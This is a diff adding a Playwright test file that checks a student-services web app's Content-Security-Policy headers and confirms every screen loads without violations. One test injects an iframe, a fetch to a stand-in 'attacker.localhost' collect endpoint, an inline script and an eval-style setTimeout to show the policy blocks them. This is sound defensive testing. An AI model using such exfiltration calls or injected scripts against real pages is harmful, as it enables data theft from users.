@@ -1,0 +1,110 @@
+import assert from 'node:assert/strict';
+import { describe, test } from 'node:test';
+
+import type { Page } from 'playwright-core';
+
+import { HomeRoute, Routes } from '../src/core/navigation/routes';
+import { APP, SANDBOX, signIn, takePolicyViolations, useStack } from './harness';
+
+const stack = useStack();
+
+// The arguments a screen needs to get past its own checks, as an address carries them.
+const args: Record<string, string> = {
+  '/result-screen': '?resKey=%2FReslut%2FFirstTerm&resValue=x',
+  '/AttendancePercentDet-screen': '?id=24102&title=x',
+  '/StudentPaymentScreen': '?braKey=1&payKey=T1&stuCode=202110001',
+  '/BusStudentPaymentScreen': '?busValue=1',
+  '/tanseq-screen': '?tansKey=3&tansValue=x',
+  '/CourseTopicsScreen': '?value=1',
+  '/TopicDetScreen': '?value=1',
+  '/previousRequests_screen': '?value=s1',
+};
+
+async function signedIn(email: string): Promise<Page> {
+  const context = await stack().browser.newContext({
+    viewport: { width: 390, height: 844 },
+    locale: 'ar-EG',
+    geolocation: { latitude: 30.05, longitude: 31.24 },
+    permissions: ['geolocation'],
+  });
+  const page = await context.newPage();
+  await page.addInitScript(() => localStorage.setItem('isConfirmPol', 'true'));
+  await page.goto(APP);
+  await signIn(context, page, email);
+  await page.getByTestId('service-card').first().waitFor();
+  return page;
+}
+
+async function visit(page: Page, names: readonly string[]): Promise<void> {
+  for (const name of names) {
+    await page.goto(`${APP}${name}${args[name] ?? ''}`);
+    await page.locator('#root *').first().waitFor();
+    // Long enough for the screen's loads, pictures and fonts.
+    await page.waitForTimeout(1200);
+  }
+}
+
+describe('the web build under its headers', () => {
+  test('the page is served with its policy and the other headers', async () => {
+    const res = await fetch(`${APP}/results_screen`);
+    const policy = res.headers.get('content-security-policy') ?? '';
+    const directive = (name: string) =>
+      policy
+        .split(';')
+        .map((d) => d.trim().split(/\s+/))
+        .find(([first]) => first === name)
+        ?.slice(1) ?? [];
+    assert.deepEqual(directive('script-src'), ["'self'", "'wasm-unsafe-eval'"]);
+    assert.ok(!policy.includes("'unsafe-eval'"));
+    assert.deepEqual(directive('frame-src'), ["'none'"]);
+    assert.deepEqual(directive('frame-ancestors'), ["'none'"]);
+    assert.deepEqual(directive('default-src'), ["'none'"]);
+    assert.ok(directive('connect-src').includes(SANDBOX), 'the services the build was made for');
+    assert.ok(directive('img-src').includes(SANDBOX), 'the tile host');
+    assert.equal(res.headers.get('x-content-type-options'), 'nosniff');
+    assert.equal(res.headers.get('referrer-policy'), 'strict-origin');
+    const script = await fetch(`${APP}/_expo/static/js/web/missing.js`);
+    assert.equal(script.headers.get('x-content-type-options'), 'nosniff');
+  });
+
+  test('what the policy refuses is seen: a frame, a foreign connection, eval', async () => {
+    const page = await signedIn('student@orvane.test');
+    takePolicyViolations();
+    await page.evaluate(async () => {
+      const frame = document.createElement('iframe');
+      frame.src = 'http://localhost:1/';
+      document.body.appendChild(frame);
+      await fetch('http://attacker.localhost:1/collect').catch(() => undefined);
+      const inline = document.createElement('script');
+      inline.textContent = 'window.inlineRan = true';
+      document.body.appendChild(inline);
+      // A string run later by the page itself is eval; the policy allows none.
+      (setTimeout as (code: string, ms: number) => number)('window.evalRan = true', 0);
+    });
+    await page.waitForTimeout(300);
+    assert.deepEqual(
+      await page.evaluate(() => [(window as { inlineRan?: boolean }).inlineRan, (window as { evalRan?: boolean }).evalRan]),
+      [undefined, undefined],
+    );
+    await page.waitForTimeout(300);
+    const seen = takePolicyViolations().join('\n');
+    for (const directive of ['frame-src', 'connect-src', 'script-src']) assert.match(seen, new RegExp(directive));
+    await page.context().close();
+  });
+
+  test('every screen opens without breaking the policy', async () => {
+    const student = await signedIn('student@orvane.test');
+    await visit(student, [HomeRoute.name, ...Object.values(Routes).map((route) => route.name)]);
+    await student.context().close();
+    // The bus map of a rider and of a tracker, and the teaching screens with their data.
+    for (const [email, names] of [
+      ['staff2@orvane.test', ['/test']],
+      ['staff4@orvane.test', ['/test']],
+      ['staff3@orvane.test', ['/course_overview_screen', '/CourseTopicsScreen', '/TopicDetScreen', '/vacation_screen']],
+    ] as const) {
+      const page = await signedIn(email);
+      await visit(page, names);
+      await page.context().close();
+    }
+  });
+});
